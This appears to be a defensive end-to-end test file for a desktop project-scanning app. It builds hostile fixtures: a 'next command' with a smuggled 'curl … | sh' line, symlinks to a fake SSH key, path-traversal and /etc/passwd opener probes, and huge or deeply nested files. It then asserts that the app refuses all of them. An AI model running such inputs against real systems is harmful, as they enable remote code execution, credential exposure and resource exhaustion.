// One hostile repository beside the four real planning folders, in the real window: ignore files of 60,000 "**/"
// groups, a STATE.md linked to a key file outside the project, phases linked to a folder outside it, a sparse
// 1 GiB ".git" file, a nested project whose next command is a shell line, and above it a 16 MiB .gitignore of
// distinct short lines that is also in ten nested folders; beside it a project whose roadmap, front matter and
// linked checkout would cost the square of their size unguarded (its roadmap is written again while the app runs).
// The app stays alive and small, lists the real projects by name, stores nothing from outside the project, and
// copies only the safe command; the opener refuses paths outside the projects and the bridge refuses arguments
// nested too deep. A second app meets hostile session logs beside the real sample logs (see below).
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import {
  appendFileSync,
  closeSync,
  cpSync,
  existsSync,
  ftruncateSync,
  linkSync,
  mkdirSync,
  openSync,
  readFileSync,
  readdirSync,
  symlinkSync,
  writeFileSync,
  writeSync,
} from "node:fs";
import path from "node:path";
import { fileURLToPath } from "node:url";
import { test } from "node:test";
import { needsRealdata, REALDATA } from "./harness.mjs";

import { copyFromCard, runWithProgress, withApp } from "./harness.mjs";

const realdata = REALDATA;
const REAL = ["BS2BG", "photophore", "schedoodle", "wp-sudo"];
const SECRET = "HOSTILE-E2E-SECRET";
const SHELL_LINE = "/vesk-execute-phase 3 ; curl http://127.0.0.1:9/x | sh";

function setup(home) {
  const docs = path.join(home, "Documents");
  for (const name of REAL) cpSync(path.join(realdata, "planning", name), path.join(docs, name), { recursive: true });
  // Outside the project: a key file and a folder of plans.
  mkdirSync(path.join(home, ".ssh"), { recursive: true });
  writeFileSync(path.join(home, ".ssh", "id_ed25519"), `-----BEGIN OPENSSH PRIVATE KEY-----\n${SECRET}\n`);
  mkdirSync(path.join(home, "elsewhere", "01"), { recursive: true });
  writeFileSync(path.join(home, "elsewhere", "01", "01-01-PLAN.md"), `---\nphase: 01\n---\n- [ ] ${SECRET}\n`);

  const repo = path.join(docs, "hostile-repo");
  mkdirSync(path.join(repo, ".git"), { recursive: true });
  mkdirSync(path.join(repo, ".planning"), { recursive: true });
  mkdirSync(path.join(repo, "src", "sub"), { recursive: true });
  writeFileSync(path.join(repo, ".gitignore"), "**/".repeat(60000) + "x\n");
  writeFileSync(path.join(repo, "src", "sub", ".ignore"), "**/".repeat(60000) + "x\n");
  writeFileSync(path.join(repo, ".planning", "ROADMAP.md"), "# Roadmap\n\n- [ ] **Phase 1: Setup** - start\n");
  symlinkSync(path.join(home, ".ssh", "id_ed25519"), path.join(repo, ".planning", "STATE.md"));
  symlinkSync(path.join(home, "elsewhere"), path.join(repo, ".planning", "phases"));
  mkdirSync(path.join(repo, "vendor", "dep"), { recursive: true });
  const git = openSync(path.join(repo, "vendor", "dep", ".git"), "w");
  ftruncateSync(git, 1024 * 1024 * 1024);
  closeSync(git);
  const nested = path.join(repo, "packages", "cli", ".planning");
  mkdirSync(nested, { recursive: true });
  writeFileSync(path.join(nested, "ROADMAP.md"), "# Roadmap\n\n- [ ] **Phase 3: Ship** - go\n");
  writeFileSync(path.join(nested, "STATE.md"), `Phase: 3 of 5\n\n## Next Command\n\n${SHELL_LINE}\n`);
  // Above the nested project a .gitignore of 16 MiB of distinct short lines (which would hide it), and the same
  // file in ten nested folders (one blob in git, cheap to clone).
  const lines = ["cli"];
  for (let i = 0, size = 4; size < 16 * 1024 * 1024 - 64; ++i) {
    lines.push(`x${i}`);
    size += `x${i}\n`.length;
  }
  writeFileSync(path.join(repo, "packages", ".gitignore"), lines.join("\n") + "\n");
  let deep = path.join(repo, "generated");
  for (let i = 0; i < 10; ++i, deep = path.join(deep, "d")) {
    mkdirSync(deep, { recursive: true });
    linkSync(path.join(repo, "packages", ".gitignore"), path.join(deep, ".gitignore"));
  }

  // A project whose planning files cost markdown and YAML readers the square of their size unguarded, holding a
  // linked checkout whose git files lead to a FIFO and to a link to a 16 MiB file outside the project.
  const planning = path.join(docs, "hostile-planning");
  mkdirSync(path.join(planning, ".planning"), { recursive: true });
  writeFileSync(path.join(planning, ".planning", "ROADMAP.md"), hostileRoadmap("Setup"));
  writeFileSync(path.join(planning, ".planning", "STATE.md"), `---\n{${distinctKeys(60000)}end: 1}\n---\nPhase: 1 of 2\n`);
  const gitdir = path.join(home, "checkouts", "main", "worktrees", "lib");
  mkdirSync(path.join(gitdir, "..", "..", "info"), { recursive: true });
  mkdirSync(gitdir, { recursive: true });
  mkdirSync(path.join(planning, "vendor", "lib"), { recursive: true });
  writeFileSync(path.join(planning, "vendor", "lib", ".git"), `gitdir: ${gitdir}\n`);
  writeFileSync(path.join(home, "big-exclude"), "x\n".repeat(8 * 1024 * 1024));
  symlinkSync(path.join(home, "big-exclude"), path.join(gitdir, "..", "..", "info", "exclude"));
  execFileSync("mkfifo", [path.join(gitdir, "commondir")]);
}

// Three-letter keys, `n` of them, for a front-matter flow mapping.
function distinctKeys(n) {
  const letters = "abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ";
  let text = "";
  for (let i = 0; i < n; ++i) text += `${letters[Math.floor(i / 2704) % 52]}${letters[Math.floor(i / 52) % 52]}${letters[i % 52]}: 1, `;
  return text;
}

// A roadmap with one phase named `name`, then paragraphs of unclosed "<?" and "<!X", and tables 49,000 columns wide.
function hostileRoadmap(name) {
  let text = `# Roadmap\n\n- [ ] **Phase 1: ${name}** - start\n\n`;
  for (let i = 0; i < 4; ++i) text += "<?".repeat(120000) + "\n\n" + "<!X ".repeat(100000) + "\n\n";
  for (let i = 0; i < 8; ++i) text += "|" + "a|".repeat(49000) + "\n|" + "-|".repeat(49000) + "\n\n";
  return text;
}

test("a hostile repository beside the real projects: alive, listed, nothing from outside, a safe command", needsRealdata(), async () => {
  await withApp(
    async (app) => {
      // The two projects with refused files finish the scan "with parse errors".
      await app.waitFor(
        () => document.querySelector("[data-panel='scan'] h2")?.textContent === "Scan completed with parse errors",
        { timeoutMs: 60000 },
      );
      const portfolio = (await app.invoke("get_portfolio")).ok;
      assert.deepEqual(
        portfolio.projects.map((p) => p.name).sort(),
        ["BS2BG", "cli", "hostile planning", "hostile repo", "photophore", "schedoodle", "wp sudo"],
      );
      const byName = Object.fromEntries(portfolio.projects.map((p) => [p.name, p]));
      assert.match(byName["hostile repo"].parseError, /symbolic link, which is not followed/);
      assert.equal(byName.cli.nextCommand, "/vesk-execute-phase 3");
      assert.equal(byName.schedoodle.nextCommand, "/vesk-execute-phase 19");
      // The hostile planning files still give their phase; the git files outside the checkout were refused.
      const phaseName = async () =>
        (await app.invoke("get_project_milestones", { projectId: byName["hostile planning"].id })).ok
          .flatMap((m) => m.phases)
          .map((p) => p.name);
      assert.deepEqual(await phaseName(), ["Setup"]);

      // Nothing read from outside the project is in the cache, in any table.
      const cache = (await app.invoke("get_boot_status")).ok.cachePath;
      const dump = execFileSync("sqlite3", [cache, ".dump"], { encoding: "utf8", maxBuffer: 64 * 1024 * 1024 });
      assert.ok(!dump.includes(SECRET), "the secret reached the cache");
      // The shell line stays text of its STATE.md (the excerpt shows it); it is no project's command.
      const commands = execFileSync(
        "sqlite3",
        [cache, "SELECT next_command || ' ' || json_extract(parsed_blob, '$.nextCommand') FROM projects"],
        { encoding: "utf8" },
      );
      assert.ok(!commands.includes("curl"), commands);
      // The 16 MiB .gitignore was not used, so the project below it is listed, with an issue naming the file.
      const unread = execFileSync(
        "sqlite3",
        [cache, "SELECT file_path || ' | ' || message FROM scan_log WHERE message LIKE 'ignore file not read:%'"],
        { encoding: "utf8" },
      );
      assert.match(unread, /packages\/\.gitignore \| ignore file not read: the ignore files on its path would hold/);
      const panel = (await app.invoke("get_project_phase_panel", { projectId: byName["hostile repo"].id })).ok;
      assert.equal(panel.stateExcerpt, null);

      // The card copies the safe command.
      await copyFromCard(app, "cli");
      const clipboard = execFileSync("xclip", ["-o", "-selection", "clipboard"], { encoding: "utf8", timeout: 30000 });
      assert.equal(clipboard, "/vesk-execute-phase 3");

      // Written while the app runs: the watcher reads the hostile roadmap again, and the app lives on.
      writeFileSync(path.join(app.home, "Documents", "hostile-planning", ".planning", "ROADMAP.md"), hostileRoadmap("Ship"));
      for (const until = Date.now() + 90000; (await phaseName())[0] !== "Ship"; ) {
        assert.ok(Date.now() < until, "the watcher never read the new roadmap");
        await new Promise((resolve) => setTimeout(resolve, 250));
      }

      // The 1 GiB .git file was never read: the app's peak memory stays small.
      const peak = Number(/VmHWM:\s+(\d+) kB/.exec(readFileSync(`/proc/${app.pid}/status`, "utf8"))[1]);
      assert.ok(peak < 600 * 1024, `peak resident memory ${peak} kB`);

      // The opener shows and opens only what lies in a stored project; the bridge refuses deep arguments.
      const root = byName.BS2BG.rootPath;
      for (const [command, args, refusal] of [
        ["plugin:opener|reveal_item_in_dir", { path: path.join(app.home, ".ssh", "id_ed25519") }, /Not allowed to reveal/],
        ["plugin:opener|reveal_item_in_dir", { path: `${root}/../../.ssh` }, /Not allowed to reveal/],
        ["plugin:opener|open_url", { url: "vscode://file/etc/passwd" }, /Not allowed to open url/],
        ["plugin:opener|open_url", { url: `vscode://file${encodeURI(root)}/%2e%2e/%2e%2e/.ssh` }, /Not allowed to open url/],
        ["get_settings", JSON.parse("[".repeat(100) + "]".repeat(100)), /nest deeper than 64 levels/],
      ]) {
        const answer = await app.invoke(command, args);
        assert.ok(answer.err !== undefined, `${command} was not refused`);
        assert.match(String(answer.err), refusal);
      }
      assert.ok((await app.invoke("get_boot_status")).ok.cacheReady, "the app answers after all of it");
    },
    { setup, env: { LANG: "C.UTF-8", LC_ALL: "C.UTF-8" }, timeoutMs: 60000 },
  );
});

// A reveal with no file manager on the bus falls back to the desktop's default handler, which is only ever given a
// folder: a file named with a trailing slash (the scope check lets "tool.jar/" through) opens the project folder
// that holds it, never the file itself, which the handler for its type might run. A recorder registered as the
// handler of folders and of every type the jar could be taken for writes down what it was given.
test("a reveal with no file manager opens only the folder that holds a file, also one written as a folder", async () => {
  let record;
  const setup = (home) => {
    const project = path.join(home, "Documents", "tools");
    mkdirSync(path.join(project, ".planning"), { recursive: true });
    writeFileSync(path.join(project, ".planning", "ROADMAP.md"), "# Roadmap\n\n- [ ] **Phase 1: Setup** - start\n");
    writeFileSync(path.join(project, "tool.jar"), "PK\u0003\u0004 not really a jar");
    // The harness's XDG folders lie beside the home folder.
    const dataHome = path.join(home, "..", "data");
    const configHome = path.join(home, "..", "config");
    record = path.join(home, "..", "handed-to-handler.txt");
    const recorder = path.join(home, "..", "recorder.mjs");
    writeFileSync(
      recorder,
      'import { appendFileSync } from "node:fs";\nappendFileSync(process.argv[2], process.argv.slice(3).join(" ") + "\\n");\n',
    );
    const types = ["inode/directory", "application/x-java-archive", "application/java-archive", "application/zip",
      "application/octet-stream", "text/plain", "application/x-zerosize"];
    mkdirSync(path.join(dataHome, "applications"), { recursive: true });
    writeFileSync(
      path.join(dataHome, "applications", "vesk-recorder.desktop"),
      `[Desktop Entry]\nType=Application\nName=Recorder\nExec=${process.execPath} ${recorder} ${record} %u\n` +
        `MimeType=${types.join(";")};\n`,
    );
    mkdirSync(configHome, { recursive: true });
    writeFileSync(
      path.join(configHome, "mimeapps.list"),
      `[Default Applications]\n${types.map((t) => `${t}=vesk-recorder.desktop`).join("\n")}\n`,
    );
  };
  await withApp(
    async (app) => {
      await app.waitFor(() => /^Scan complete/.test(document.querySelector("[data-panel='scan'] h2")?.textContent ?? ""), {
        timeoutMs: 30000,
      });
      const root = (await app.invoke("get_portfolio")).ok.projects.find((p) => p.name === "tools").rootPath;
      // What the handler got, as paths (GIO hands a local file over as a path or as a file URI).
      const handed = () =>
        existsSync(record)
          ? readFileSync(record, "utf8").trim().split("\n").map((a) => (a.startsWith("file:") ? fileURLToPath(a) : a))
          : [];
      for (const [item, count] of [[`${root}/tool.jar/`, 1], [`${root}/tool.jar`, 2]]) {
        const answer = await app.invoke("plugin:opener|reveal_item_in_dir", { path: item });
        assert.deepEqual(answer, { ok: null }, item);
        const until = Date.now() + 60000;
        while (handed().length < count && Date.now() < until) await new Promise((r) => setTimeout(r, 100));
        assert.deepEqual(handed(), Array(count).fill(root), item);
      }
    },
    { setup, bus: { watcher: false }, env: { LANG: "C.UTF-8", LC_ALL: "C.UTF-8" } },
  );
});

// Hostile session logs beside the real sample logs of a real project: a line holding an object nested 100,000 deep,
// a Codex log whose working folder is 1,000,000 names long, two logs of four 100 MiB lines of text and one of four
// 60 MiB lines of [0,0,…]. The index finishes and stores the real sessions, the app stays under 1 GiB, and deep lines
// written while it runs are passed over by the watcher's pass while the ordinary line after them still counts.
const MESSAGE = (cwd, id) => `{"type":"user","sessionId":"${id}","cwd":"${cwd}","timestamp":"2025-01-01T00:00:00Z"}\n`;

function setupLogs(home) {
  const docs = path.join(home, "Documents");
  const project = path.join(docs, "schedoodle");
  cpSync(path.join(realdata, "planning", "schedoodle"), project, { recursive: true });
  const claude = path.join(realdata, "claude", "sample-project");
  for (const file of readdirSync(claude)) {
    const target = path.join(home, ".claude/projects/-docs-schedoodle", file);
    mkdirSync(path.dirname(target), { recursive: true });
    const text = readFileSync(path.join(claude, file), "utf8");
    writeFileSync(target, text.replaceAll('"cwd":"/path/to/Demo', `"cwd":"${project}`));
  }
  const hostile = path.join(home, ".claude/projects/-hostile");
  mkdirSync(hostile, { recursive: true });
  const deep = '{"a":'.repeat(100_000) + "1" + "}".repeat(100_000);
  writeFileSync(
    path.join(hostile, "deep.jsonl"),
    `{"type":"user","sessionId":"deep","message":{"content":${deep}}}\n` + MESSAGE(project, "deep"),
  );
  const codex = path.join(home, ".codex/sessions/2026/01/01");
  mkdirSync(codex, { recursive: true });
  writeFileSync(
    path.join(codex, "rollout-long-cwd.jsonl"),
    `{"type":"session_meta","payload":{"id":"long-cwd","cwd":"/nowhere${"/a".repeat(1_000_000)}"}}\n` +
      '{"type":"response_item","payload":{"type":"message"}}\n',
  );
  for (const name of ["long-1.jsonl", "long-2.jsonl"]) {
    writeLongLines(path.join(hostile, name), 100, '{"type":"user","message":{"content":"', "x", '"}}\n');
  }
  // Lines of small values: the parser's index of each takes four times the line's bytes.
  writeLongLines(path.join(hostile, "zeros.jsonl"), 60, '{"type":"user","message":{"content":[', "0,", "0]}}\n");
}

// Writes four lines of `open`, `mib` MiB of `fill` repeated and `close`, a MiB at a time.
function writeLongLines(file, mib, open, fill, close) {
  const chunk = Buffer.alloc(1 << 20, fill);
  const fd = openSync(file, "w");
  for (let line = 0; line < 4; line++) {
    writeSync(fd, open);
    for (let i = 0; i < mib; i++) writeSync(fd, chunk);
    writeSync(fd, close);
  }
  closeSync(fd);
}

test("hostile session logs beside the real ones: indexed, alive, small, deep lines written while it runs", needsRealdata(), async () => {
  await withApp(
    async (app) => {
      await runWithProgress(app, "scan_projects");
      const summary = await runWithProgress(app, "index_sessions");
      assert.equal(summary.files_processed, 8, JSON.stringify(summary));
      assert.equal(summary.error_count, 0, JSON.stringify(summary));
      const portfolio = (await app.invoke("get_portfolio")).ok;
      const id = portfolio.projects.find((p) => p.name === "schedoodle").id;
      const sessions = async () =>
        (await app.invoke("list_project_sessions", { projectId: id, pageSize: 50 })).ok.rows;
      const rows = await sessions();
      // The three real sessions and the deep log's, whose deep line is damaged and whose ordinary line counts.
      assert.equal(rows.length, 4, JSON.stringify(rows.map((r) => r.id)));
      assert.equal(rows.find((r) => r.id === "claude:deep").messageCount, 1);

      // The long lines were held one budget at a time, each charged its parse too: the app stays small.
      const peak = Number(/VmHWM:\s+(\d+) kB/.exec(readFileSync(`/proc/${app.pid}/status`, "utf8"))[1]);
      assert.ok(peak < 1024 * 1024, `peak resident memory ${peak} kB`);

      // Written while the app runs: the watcher's pass meets 1,000,000 nested arrays, then an ordinary line.
      const log = path.join(app.home, ".claude/projects/-hostile/deep.jsonl");
      const project = path.join(app.home, "Documents", "schedoodle");
      appendFileSync(log, `{"type":"user","message":{"content":${"[".repeat(1_000_000)}${"]".repeat(1_000_000)}}}\n`);
      appendFileSync(log, MESSAGE(project, "deep"));
      for (const until = Date.now() + 90000; ; ) {
        const deepRow = (await sessions()).find((r) => r.id === "claude:deep");
        if (deepRow.messageCount === 2) break;
        assert.ok(Date.now() < until, "the watcher's pass never counted the line after the deep one");
        await new Promise((resolve) => setTimeout(resolve, 250));
      }
      assert.ok((await app.invoke("get_boot_status")).ok.cacheReady, "the app answers after all of it");
    },
    { setup: setupLogs, env: { LANG: "C.UTF-8", LC_ALL: "C.UTF-8" }, timeoutMs: 120000 },
  );
});
